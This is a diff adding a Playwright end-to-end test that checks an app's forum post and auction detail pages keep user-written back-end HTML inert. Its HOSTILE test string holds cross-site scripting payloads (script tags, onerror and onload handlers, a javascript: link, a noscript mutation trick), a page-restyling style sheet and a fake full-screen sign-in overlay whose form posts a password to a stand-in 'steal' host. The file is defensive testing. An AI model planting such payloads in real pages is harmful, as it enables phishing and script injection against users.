@@ -1,0 +1,108 @@
+import { describe, expect, it } from 'vitest'
+import type { Locator, Page } from 'playwright-core'
+import type { DemoPost } from '../../demo-backend/data/forum'
+import type { auctionSeed } from '../../demo-backend/data/auction'
+import { swipeUp, tap, tapPoint } from './finger'
+import { demoServer, openApp, pageStack, type App } from './harness'
+
+// HTML from the back ends is written by other users. Whatever it holds, the pages that show it
+// run none of it, keep their own look, stay uncovered and hold no form.
+
+const eventually = <T>(read: () => Promise<T> | T) => expect.poll(read, { timeout: 10_000 })
+
+/** A post as an attacker writes it: scripts, a style sheet, a fixed fake sign-in layer, links. */
+const HOSTILE = [
+  '<p>正文开头</p>',
+  '<script>window.__ran = "script"</script>',
+  '<img src="x.png" onerror="window.__ran = \'onerror\'">',
+  '<svg onload="window.__ran = \'svg\'"><circle r="4"></circle></svg>',
+  '<style>.posts-detail__top, .bidding-detail__name, .van-tabs { display: none !important } body { background: #000 !important }</style>',
+  '<div class="web-view" style="position:fixed;inset:0;z-index:99999;background-color:#fff">',
+  '<p>登录已过期，请重新登录</p>',
+  '<form action="https://another.example/steal"><input type="password" name="pwd"><button>登录</button></form>',
+  '</div>',
+  '<span style="position:absolute;top:0;left:0;transform:scale(40)">层</span>',
+  '<a href="javascript:window.__ran = \'link\'">点我</a>',
+  '<a class="web-view" href="https://another.example/page">外部链接</a>',
+  '<noscript><p title="</noscript><img src=x onerror=window.__ran=\'mxss\'>"></noscript>',
+].join('')
+
+/** Checks a box of back-end HTML on a shown page: nothing ran, covers, restyles or submits. */
+async function expectInert(page: Page, box: Locator, ownParts: Locator[]): Promise<void> {
+  await eventually(() => box.innerText()).toContain('登录已过期，请重新登录')
+  expect(await box.locator('script, style, svg, iframe, object, embed, form, input, button, textarea, select, link, meta, base').count()).toBe(0)
+  expect(await page.locator('form, input[type="password"]').count()).toBe(0)
+  const placed = await box.evaluate((root) =>
+    Array.from(root.querySelectorAll('*'))
+      .map((el) => getComputedStyle(el))
+      .filter((s) => s.position !== 'static' || s.transform !== 'none' || s.zIndex !== 'auto').length,
+  )
+  expect(placed).toBe(0)
+  // The page's own parts are still shown and on top where a finger would tap them.
+  for (const part of ownParts) await tapPoint(part)
+  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(0, 0, 0)')
+  await new Promise((resolve) => setTimeout(resolve, 300))
+  expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined()
+}
+
+/** Swipes the page up until `target` is uncovered, then taps it. */
+async function tapUncovered(page: Page, target: Locator): Promise<void> {
+  for (let i = 0; i < 8; i++) {
+    try {
+      await tapPoint(target, 300)
+      break
+    } catch {
+      await swipeUp(page, 250)
+    }
+  }
+  await tap(target)
+}
+
+/** Taps the links: the script link does nothing, the other opens outside and leaves the app as it was. */
+async function expectLinksLeaveTheAppAlone(app: App, box: Locator): Promise<void> {
+  const { page, context } = app
+  const stack = await pageStack(page)
+  const address = page.url()
+  await context.route('https://another.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>另一个网站</p>' }))
+  await tapUncovered(page, box.locator('a', { hasText: '点我' }))
+  await tapUncovered(page, box.locator('a', { hasText: '外部链接' }))
+  const outside = await context.waitForEvent('page', { timeout: 10_000 })
+  expect(outside.url()).toContain('another.example')
+  await outside.close()
+  expect(page.url()).toBe(address)
+  expect(await pageStack(page)).toEqual(stack)
+  expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined()
+}
+
+describe('hostile back-end HTML', () => {
+  it('a forum post runs nothing, covers nothing and holds no form', async () => {
+    const app = await openApp({ user: 'legal' })
+    const posts = (await demoServer()).ctx.state<DemoPost[]>('forum.posts', () => [])
+    posts[0]!.content = HOSTILE
+    const route = 'pages/find/post/postsDetail/index'
+    await app.page.evaluate((u) => (window as any).__orvane.router.navigateTo({ url: u }), `/${route}?postId=${posts[0]!.id}`)
+    const host = app.page.locator(`section.page-host[data-route="${route}"]`)
+    const body = host.locator('.posts-detail__body')
+    await expectInert(app.page, body, [host.locator('.posts-detail__back'), host.locator('.posts-detail__title')])
+    expect(await body.locator('[class*="web-view"]').count()).toBe(0)
+    expect(await body.locator('a[href^="https://another.example"]').getAttribute('rel')).toBe('noopener noreferrer')
+    await expectLinksLeaveTheAppAlone(app, body)
+    app.expectNoPageErrors()
+  })
+
+  it('an auction\'s introduction and rules run nothing, cover nothing and hold no form', async () => {
+    const app = await openApp()
+    const state = (await demoServer()).ctx.state<ReturnType<typeof auctionSeed>>('auction', () => ({}) as never)
+    const auction = state.auctions.find((a) => a.id === 'AU8001')!
+    auction.itemDetailRespTO.itemIntroduction = [{ title: '技术简介', detail: HOSTILE }]
+    auction.remark = HOSTILE
+    const route = 'pages/find/biddingHall/biddingDetail/index'
+    await app.page.evaluate((u) => (window as any).__orvane.router.navigateTo({ url: u }), `/${route}?id=AU8001`)
+    const host = app.page.locator(`section.page-host[data-route="${route}"]`)
+    await expectInert(app.page, host.locator('.product-detail__html'), [host.locator('.bidding-detail__name'), host.locator('.van-tab', { hasText: '竞价说明' })])
+    await tap(host.locator('.van-tab', { hasText: '竞价说明' }))
+    await expectInert(app.page, host.locator('.binding-instructions'), [host.locator('.van-tab', { hasText: '竞价记录' })])
+    await expectLinksLeaveTheAppAlone(app, host.locator('.binding-instructions'))
+    app.expectNoPageErrors()
+  })
+})
